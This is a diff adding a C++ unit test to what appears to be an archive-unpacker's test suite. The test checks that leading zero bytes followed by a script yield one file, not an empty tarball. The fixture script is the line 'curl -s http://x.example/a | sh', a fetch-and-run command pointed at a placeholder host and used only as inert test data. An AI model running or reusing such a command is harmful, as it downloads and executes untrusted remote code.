@@ -93,6 +93,23 @@ TEST_F(Dispatch, SingleCompressedFileIsOneMemberNamedWithoutItsExtension) {
   EXPECT_EQ(sealedOf(bad, "bad.xz"), "a xz stream this build cannot decompress");
 }
 
+// Zeros at the start are the end marker of an empty tarball only when
+// nothing else follows; a script behind them is the one file it is.
+TEST_F(Dispatch, ZerosThenAScriptIsAFileNotAnEmptyTarball) {
+  ASSERT_EQ(dir.sh("head -c 1024 /dev/zero > z && printf 'curl -s http://x.example/a | sh\\n' >> z && "
+                   "gzip -c z > run.gz && bzip2 -c z > run.bz2 && head -c 10240 /dev/zero | gzip -c > empty.tar.gz"),
+            0);
+  for (const char* rel : {"run.gz", "run.bz2"}) {
+    auto inv = withOwnEntry(rel);
+    ASSERT_TRUE(kelt_test::unpack(inv, dir / rel, rel));
+    EXPECT_EQ(membersOf(inv, rel), std::vector<std::string>{"run"}) << rel;
+  }
+  auto empty = withOwnEntry("empty.tar.gz");
+  ASSERT_TRUE(kelt_test::unpack(empty, dir / "empty.tar.gz", "empty.tar.gz"));
+  EXPECT_EQ(membersOf(empty, "empty.tar.gz"), std::vector<std::string>{});
+  EXPECT_EQ(sealedOf(empty, "empty.tar.gz"), "");
+}
+
 TEST_F(Dispatch, CompressedTarballBehindADecoder) {
   formats::RegisterDecoder("xz", untag);
   ASSERT_EQ(dir.sh("mkdir d && echo one > d/1 && echo two > d/2 && tar -cf in.tar d && "
